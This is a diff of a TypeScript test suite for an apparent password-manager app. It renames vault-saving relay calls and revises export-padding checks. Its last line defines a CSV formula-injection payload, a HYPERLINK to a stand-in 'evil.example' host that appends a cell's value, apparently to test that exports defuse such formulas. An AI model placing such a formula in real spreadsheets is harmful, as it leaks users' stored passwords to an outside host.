@@ -122,7 +122,7 @@ describe('changing the master password', () => {
 
   it.each([
     ['a wrong current password', 'wrong', () => {}, '当前密码错误'],
-    ['a refused save', PASSWORD, (r: typeof h.relay) => r.on('save_vault', fail('Permission denied (os error 13)')), '修改失败: Permission denied (os error 13)'],
+    ['a refused save', PASSWORD, (r: typeof h.relay) => r.on('seal_vault', fail('Permission denied (os error 13)')), '修改失败: Permission denied (os error 13)'],
   ])('reports %s and keeps the old password', async (_case, current, breakIt, toast) => {
     const tools = await mountTools(h)
     const file = h.native.file
@@ -164,7 +164,7 @@ describe('importing a file', () => {
     expect(tools.text('.import-dialog .import-skipped')).toContain('与已有条目重复（标题、用户名和密码都相同）：1 行')
     expect(h.relay.calls).toEqual([])
     await tools.click('import-dialog', '导入')
-    expect(h.relay.names()).toEqual(['encrypt_data', 'save_vault'])
+    expect(h.relay.names()).toEqual(['seal_vault'])
     expect(JSON.parse(h.native.storedDocument()).entries.map((e: { title: string }) => e.title)).toEqual(['Bank', 'Mail'])
     expect(tools.toasts).toEqual(['已导入 1 条密码'])
   })
@@ -354,7 +354,7 @@ describe('importing a file', () => {
 
   it('leaves the vault as it was when the save fails', async () => {
     const tools = await mountTools(h)
-    h.relay.on('save_vault', fail('Read-only file system (os error 30)'))
+    h.relay.on('seal_vault', fail('Read-only file system (os error 30)'))
     await choose(tools, CHROME_CSV)
     await tools.click('import-dialog', '导入')
     expect(tools.toasts).toEqual(['导入失败: Read-only file system (os error 30)'])
@@ -390,8 +390,8 @@ describe('exporting', () => {
     expect(tools.toasts).toEqual(['导出完成'])
     // A small file crosses padded, so that no unwiped buffer of WebKit's keeps it (saveFile.ts).
     const [call] = h.relay.callsOf('save_file')
-    expect(String(call!.args.content).length + String(call!.args.filler).length).toBeGreaterThanOrEqual(PADDED_CALL_MIN_LENGTH)
-    expect(String(call!.args.filler).trim()).toBe('')
+    expect(call!.padTo).toBe(PADDED_CALL_MIN_LENGTH)
+    expect(Object.keys(call!.args)).toEqual(['name', 'content'])
   })
 
   const RISKY = '=HYPERLINK("http://evil.example/?"&D2,"点我")'
